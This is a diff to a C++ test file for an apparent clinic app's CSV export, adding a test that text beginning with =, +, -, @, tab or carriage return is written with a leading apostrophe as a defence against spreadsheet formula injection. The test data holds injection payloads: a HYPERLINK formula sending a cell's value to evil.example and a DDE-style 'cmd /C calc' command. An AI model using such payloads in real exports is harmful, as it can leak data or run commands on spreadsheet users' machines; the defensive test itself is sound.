@@ -94,9 +94,9 @@ TEST(Export, ValuesKeepTheirExactText) {
   EXPECT_EQ(read_file(patients),
             "id,mrn,name,legal_name,phone,abha_id,age,sex,address,created_at,updated_at,"
             "record_type\n"
-            "p1,P-000001,\"Ram \"\"Raju\"\" K\",  Leading spaces,=1+2,,40,M,\"12, MG Road\","
+            "p1,P-000001,\"Ram \"\"Raju\"\" K\",  Leading spaces,'=1+2,,40,M,\"12, MG Road\","
             "2026-08-14T09:05:03.000Z,,registered\n"
-            "p2,,\"Two\nLines\",Two,-5,AB-1,,,\"a\r\nb\",2026-08-14T09:05:04.000Z,,walkin\n");
+            "p2,,\"Two\nLines\",Two,'-5,AB-1,,,\"a\r\nb\",2026-08-14T09:05:04.000Z,,walkin\n");
 
   fs::path invoices = app.dir() / "invoices.csv";
   app.host().queue_save_answer(invoices.string());
@@ -105,6 +105,50 @@ TEST(Export, ValuesKeepTheirExactText) {
   EXPECT_NE(text.find("\ni1,RPN/2026/08/0001,,OP,,d,0.0,0.1,0.0,150.0,-25.5,pending,c,\n"),
             std::string::npos)
       << text;
+}
+
+// Text that a spreadsheet would run as a formula is written with an apostrophe before it, so
+// the file opens with it as text; numbers stay numbers, a refund included.
+TEST(Export, FormulaLookingTextIsWrittenAsText) {
+  TestApp app;
+  const std::string link = "=HYPERLINK(\"http://evil.example/?d=\"&A2,\"Click\")";
+  {
+    auto conn = app.pool().acquire();
+    conn->execute(
+        "INSERT INTO patients (id, mrn, name, legal_name, phone, address, created_at, "
+        "record_type) VALUES ('p1', 'P-000001', ?1, '+cmd|'' /C calc''!A0', '9840012345', "
+        "'@SUM(1+1)', 'c', 'registered'), ('p2', 'P-000002', ?2, '\rx', '98', '-2+3', 'c', "
+        "'registered')",
+        {link, "\t=1+1"});
+    conn->execute(
+        "INSERT INTO invoices (id, invoice_number, source_type, net_amount, amount_paid, "
+        "invoice_date, created_at) VALUES ('i1', '-RPN', 'OP', 500, 0, 'd', 'c')");
+    conn->execute(
+        "INSERT INTO invoice_payments (id, invoice_id, amount, payment_mode, paid_at) VALUES "
+        "('pay1', 'i1', 500, 'Cash', 'c'), ('pay2', 'i1', -500, '=Cash refund', 'c')");
+  }
+  fs::path patients = app.dir() / "patients.csv";
+  app.host().queue_save_answer(patients.string());
+  app.invoke("export_module_dataset", {{"moduleName", "reception"}, {"datasetId", "patients"}});
+  const std::string text = read_file(patients);
+  // Read back field by field: every text field begins with an apostrophe where it began with
+  // =, +, -, @, a tab or a carriage return.
+  EXPECT_NE(text.find("\np1,P-000001,\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&A2,"
+                      "\"\"Click\"\")\",'+cmd|' /C calc'!A0,9840012345,,,,'@SUM(1+1),c,,"
+                      "registered\n"),
+            std::string::npos)
+      << text;
+  EXPECT_NE(text.find("\np2,P-000002,'\t=1+1,\"'\rx\",98,,,,'-2+3,c,,registered\n"),
+            std::string::npos)
+      << text;
+
+  fs::path payments = app.dir() / "payments.csv";
+  app.host().queue_save_answer(payments.string());
+  app.invoke("export_module_dataset",
+             {{"moduleName", "reception"}, {"datasetId", "invoice_payments"}});
+  const std::string pay = read_file(payments);
+  EXPECT_NE(pay.find("\npay1,i1,500.0,Cash,"), std::string::npos) << pay;
+  EXPECT_NE(pay.find("\npay2,i1,-500.0,'=Cash refund,"), std::string::npos) << pay;
 }
 
 TEST(Export, CancelRenameOverwriteAndRefusals) {
